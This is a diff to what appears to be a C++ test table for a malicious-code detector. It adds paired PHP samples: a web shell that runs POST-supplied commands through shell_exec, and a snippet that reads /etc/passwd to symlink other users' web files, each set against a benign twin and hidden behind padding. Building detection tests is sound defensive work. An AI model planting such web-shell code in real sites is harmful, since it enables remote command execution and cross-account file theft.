@@ -152,6 +152,11 @@ const CTwin kTwins[] = {
          "if ($a == 'chmod') chmod($_POST['f'], 0777); else unlink($p . $n);",
      std::string("<?php $h = opendir($p); while ($f = readdir($h)) echo $f;\n") + std::string(1600, ' ') +
          "$n = basename($_POST['f']); chmod(CACHE . $n, 0644); unlink(CACHE . $n);"},
+    {"command with its errors", std::string("<?php $c = $_POST['c'];\n") + std::string(1600, ' ') + "echo '<pre>' . shell_exec($c . ' 2>&1');",
+     "<?php $out = shell_exec('git log -1 2>&1'); echo htmlspecialchars($out);"},
+    {"links to other sites' files", std::string("<?php $u = file('/etc/passwd');\n") + std::string(1600, ' ') +
+         "foreach ($u as $l) { $n = explode(':', $l); symlink('/home/' . $n[0] . '/public_html/' . $_POST['f'], $n[0]); }",
+     std::string("<?php symlink($target, $link);\n") + std::string(1600, ' ') + "$user = $_POST['user']; // never read from /etc/shadow"},
     {"upload copied to the request's folder",
      std::string("<?php $u = $_FILES['f']['tmp_name']; $d = $_POST['dir'];\n") + std::string(1600, ' ') + "copy($u, $d . '/' . $n);",
      std::string("<?php $u = $_FILES['f']['tmp_name']; $t = $_POST['title'];\n") + std::string(1600, ' ') + "copy($u, UPLOADS . $n);"},
